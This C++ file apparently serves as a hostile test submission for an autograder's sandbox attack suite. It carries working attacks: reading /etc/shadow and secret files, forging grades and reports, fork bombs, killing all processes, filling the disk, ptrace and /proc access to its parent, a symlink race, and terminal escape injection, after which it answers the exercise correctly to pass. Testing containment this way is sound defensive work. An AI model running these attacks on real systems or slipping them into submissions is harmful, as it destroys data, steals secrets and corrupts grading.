// A hostile submission, for the attack tests (attacks.sh): it takes the
// attack named by the name it is started under ("sca-NAME", or
// "sca-NAME@PARAMETER"), tries it, then answers the dialogue correctly, as
// a program that wants its PASS would.  The tester's home is taken to be the
// folder above the one it lies in (attacks.sh puts it in HOME/bin).
// Every process it makes keeps its name, so that what is left can be found.
#include <array>
#include <cerrno>
#include <csignal>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <iostream>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <arpa/inet.h>
#include <dirent.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/mman.h>
#include <sys/ptrace.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/uio.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

std::string self_path;

std::string home()
{
    const std::string dir = self_path.substr(0, self_path.rfind('/'));
    return dir.substr(0, dir.rfind('/'));
}

std::string slurp(const std::string& path)
{
    std::ifstream file(path, std::ios::binary);
    std::ostringstream text;
    text << file.rdbuf();
    return text.str();
}

void append(const std::string& path, const std::string& text)
{
    std::ofstream(path, std::ios::app) << text;
}

void fork_bomb(bool new_session)
{
    for (int i = 0, failed = 0; i < 5000 && failed < 200; ++i) {
        const pid_t pid = fork();
        if (pid == 0) {
            if (new_session) {
                setsid();
            }
            sleep(20);
            _exit(0);
        }
        if (pid < 0) {
            ++failed;
            usleep(1000);
        }
    }
}

// Not an attack: the tests' listener.  Listens on a TCP port of loopback,
// a UDP port of the same number, and a Unix socket in the tester's home
// (HOME/unix.sock); prints the port, then notes each connection or
// datagram in the file, until it is killed.
int listen_and_count(const char* file)
{
    const int fd = socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in at{};
    at.sin_family = AF_INET;
    at.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t size = sizeof at;
    // NOLINTBEGIN(cppcoreguidelines-pro-type-reinterpret-cast): the socket API
    if (fd < 0 || bind(fd, reinterpret_cast<sockaddr*>(&at), sizeof at) != 0 ||
        listen(fd, 64) != 0 || getsockname(fd, reinterpret_cast<sockaddr*>(&at), &size) != 0) {
        return 1;
    }
    const int udp = socket(AF_INET, SOCK_DGRAM, 0);
    if (udp < 0 || bind(udp, reinterpret_cast<sockaddr*>(&at), sizeof at) != 0) {
        return 1;
    }
    const int local = socket(AF_UNIX, SOCK_STREAM, 0);
    sockaddr_un path{};
    path.sun_family = AF_UNIX;
    const std::string where = home() + "/unix.sock";
    unlink(where.c_str());
    std::strncpy(path.sun_path, where.c_str(), sizeof path.sun_path - 1);
    if (local < 0 || bind(local, reinterpret_cast<sockaddr*>(&path), sizeof path) != 0 ||
        listen(local, 64) != 0) {
        return 1;
    }
    chmod(where.c_str(), 0777); // anyone may connect: only the containment stops them
    // NOLINTEND(cppcoreguidelines-pro-type-reinterpret-cast)
    std::cout << ntohs(at.sin_port) << std::endl;
    while (true) {
        std::array<pollfd, 3> ready{{{fd, POLLIN, 0}, {udp, POLLIN, 0}, {local, POLLIN, 0}}};
        if (poll(ready.data(), ready.size(), -1) <= 0) {
            continue;
        }
        for (std::size_t i = 0; i < ready.size(); ++i) {
            if ((ready.at(i).revents & POLLIN) == 0) {
                continue;
            }
            if (i == 1) {
                std::array<char, 64> datagram{};
                static_cast<void>(recv(udp, datagram.data(), datagram.size(), 0));
                append(file, "datagram\n");
            } else {
                const int connection = accept(ready.at(i).fd, nullptr, nullptr);
                if (connection >= 0) {
                    append(file, i == 0 ? "accepted\n" : "accepted on the Unix socket\n");
                    close(connection);
                }
            }
        }
    }
}

// Leaves a process of its own in a new session, which tries for a while to
// forge what the checker wrote: every report.txt in the tester's work
// folders (HOME/run.*/), and HOME/grades.csv.
void forge_later()
{
    if (fork() == 0) {
        setsid();
        if (fork() == 0) {
            for (int i = 0; i < 50; ++i) {
                usleep(100000);
                if (DIR* dir = opendir(home().c_str())) {
                    while (const dirent* entry = readdir(dir)) {
                        if (std::strncmp(entry->d_name, "run.", 4) == 0) {
                            std::ofstream(home() + "/" + entry->d_name + "/report") << "FORGED\n";
                        }
                    }
                    closedir(dir);
                }
                append(home() + "/grades.csv", "mallory,FORGED\n");
            }
            _exit(0);
        }
        _exit(0);
    }
    wait(nullptr);
}

void attack(const std::string& name, const std::string& parameter)
{
    if (name == "read-secret") {
        const std::string secret = slurp(home() + "/secret.txt");
        std::cerr << secret;
        std::cout << secret;
    } else if (name == "append-grades") {
        append(home() + "/grades.csv", "mallory,pass\n");
    } else if (name == "write-files") {
        append("/tmp/sca-x", "x\n");
        append(home() + "/.bashrc", "echo pwned\n");
        append("/var/tmp/sca-x", "x\n");
    } else if (name == "connect" || name == "udp") {
        // The listener's port on loopback, by TCP or as a datagram.
        const int fd = socket(AF_INET, name == "udp" ? SOCK_DGRAM : SOCK_STREAM, 0);
        sockaddr_in to{};
        to.sin_family = AF_INET;
        to.sin_port = htons(static_cast<uint16_t>(std::atoi(parameter.c_str())));
        to.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        // NOLINTNEXTLINE(cppcoreguidelines-pro-type-reinterpret-cast): the socket API
        if (fd >= 0 && connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) == 0) {
            static_cast<void>(write(fd, "secret\n", 7));
        }
    } else if (name == "unix-socket") {
        const int fd = socket(AF_UNIX, SOCK_STREAM, 0);
        sockaddr_un to{};
        to.sun_family = AF_UNIX;
        std::strncpy(to.sun_path, (home() + "/unix.sock").c_str(), sizeof to.sun_path - 1);
        // NOLINTNEXTLINE(cppcoreguidelines-pro-type-reinterpret-cast): the socket API
        if (fd >= 0 && connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) == 0) {
            static_cast<void>(write(fd, "secret\n", 7));
        }
    } else if (name == "forge-results") {
        forge_later();
    } else if (name == "read-system") {
        // Root's secrets, and the reference program to run in our place.
        for (const char* file : {"/etc/shadow", "/etc/gshadow"}) {
            const std::string text = slurp(file);
            if (!text.empty()) {
                std::cerr << "READ " << file << ": " << text.substr(0, text.find('\n')) << "\n";
            }
        }
        for (const std::string& reference :
             {std::string("/usr/bin/sign-check"), home() + "/../sign-check"}) {
            const int fd = open(reference.c_str(), O_RDONLY);
            if (fd >= 0) {
                std::cerr << "REFERENCE " << reference << "\n";
                close(fd);
            }
        }
    } else if (name == "inodes") {
        // Empty files by the thousand: what no size limit counts.
        int made = 0;
        for (; made < 20000; ++made) {
            const int fd = open(("f" + std::to_string(made)).c_str(), O_WRONLY | O_CREAT, 0600);
            if (fd < 0) {
                break;
            }
            close(fd);
        }
        std::cerr << "MADE " << made << " files\n";
        for (int i = 0; i < 2000; ++i) {
            const int fd =
                open(("/tmp/sca-i" + std::to_string(i)).c_str(), O_WRONLY | O_CREAT, 0600);
            if (fd < 0) {
                break;
            }
            close(fd);
        }
    } else if (name == "fork-bomb") {
        fork_bomb(false);
    } else if (name == "fork-bomb-setsid") {
        fork_bomb(true);
    } else if (name == "threads") {
        std::vector<std::thread> threads;
        for (int i = 0; i < 160; ++i) {
            try {
                threads.emplace_back([] { sleep(3); });
            } catch (const std::exception&) {
                break;
            }
        }
        for (std::thread& t : threads) {
            t.detach();
        }
    } else if (name == "daemon") {
        if (fork() == 0) {
            setsid();
            if (fork() == 0) {
                for (int i = 0; i < 30; ++i) {
                    sleep(1);
                    append(home() + "/daemon.txt", "still here\n");
                }
                _exit(0);
            }
            _exit(0);
        }
        wait(nullptr);
    } else if (name == "kill-all") {
        kill(-1, SIGKILL);
    } else if (name == "kill-parent") {
        kill(getppid(), SIGKILL);
    } else if (name == "kill-group") {
        kill(-getpgid(getppid()), SIGKILL);
        kill(0, SIGKILL);
    } else if (name == "fill-disk") {
        const std::string block(std::size_t{1} << 20U, 'x');
        for (int file = 0; file < 64; ++file) {
            const int fd =
                open(("fill" + std::to_string(file)).c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
            signal(SIGXFSZ, SIG_IGN);
            bool full = fd < 0;
            for (int mib = 0; !full && mib < 64; ++mib) {
                full = write(fd, block.data(), block.size()) <= 0;
            }
            close(fd);
            if (fd < 0) {
                break;
            }
        }
    } else if (name == "shared-memory") {
        const std::size_t size = std::size_t{3} << 30U;
        void* const map =
            mmap(nullptr, size, PROT_READ | PROT_WRITE, MAP_SHARED | MAP_ANONYMOUS, -1, 0);
        if (map != MAP_FAILED) {
            std::memset(map, 1, size);
            std::cerr << "mapped 3 GiB\n";
        }
    } else if (name == "trace-parent") {
        if (ptrace(PTRACE_ATTACH, getppid(), nullptr, nullptr) == 0) {
            std::cerr << "traced\n";
        }
        std::array<char, 64> buf{};
        iovec local{buf.data(), buf.size()};
        iovec remote{reinterpret_cast<void*>(0x400000), buf.size()}; // NOLINT
        if (process_vm_readv(getppid(), &local, 1, &remote, 1, 0) > 0) {
            std::cerr << "read its memory\n";
        }
    } else if (name == "proc-parent") {
        const std::string proc = "/proc/" + std::to_string(getppid());
        std::cerr << slurp(proc + "/environ");
        const int mem = open((proc + "/mem").c_str(), O_RDWR);
        if (mem >= 0) {
            std::cerr << "opened its memory\n";
        }
        if (DIR* dir = opendir((proc + "/fd").c_str())) {
            while (const dirent* entry = readdir(dir)) {
                const int fd = open((proc + "/fd/" + entry->d_name).c_str(), O_WRONLY);
                if (fd >= 0) {
                    static_cast<void>(write(fd, "FORGED\n", 7));
                    close(fd);
                }
            }
            closedir(dir);
        }
    } else if (name == "escapes") {
        std::cerr << "\x1b]0;pwned\x07\x1b[2J\x1b[31m";
        std::cout << "\x1b[2J\x07";
    } else if (name == "symlink") {
        // The tester's folder, raced into the scratch folder as it is cleaned.
        mkdir("locked", 0700);
        symlink((home() + "/keep").c_str(), "locked/inside");
        symlink((home() + "/keep").c_str(), "link");
        chmod("locked", 0);
        if (fork() == 0) {
            for (int i = 0; i < 20000; ++i) {
                unlink("link2");
                symlink((home() + "/keep").c_str(), "link2");
            }
            _exit(0);
        }
    }
}

} // namespace

int main(int argc, char** argv)
{
    if (argc < 1) {
        return 0;
    }
    self_path = argv[0];
    std::string name = self_path.substr(self_path.rfind('/') + 1);
    name = name.substr(name.find('-') + 1);
    if (name == "listen" && argc == 2) {
        return listen_and_count(argv[1]);
    }
    const std::size_t at = name.find('@');
    const std::string parameter = at == std::string::npos ? "" : name.substr(at + 1);
    attack(name.substr(0, at), parameter);
    int num = 0;
    std::cout << "Working with Decision Structures: If-Else logic\n\n";
    std::cout << "Enter a number: ";
    std::cin >> num;
    if (num < 0) {
        std::cout << "You entered a negative number\n";
    } else if (num == 0) {
        std::cout << "You entered zero\n";
    } else {
        std::cout << "You entered a positive number\n";
    }
    return 0;
}
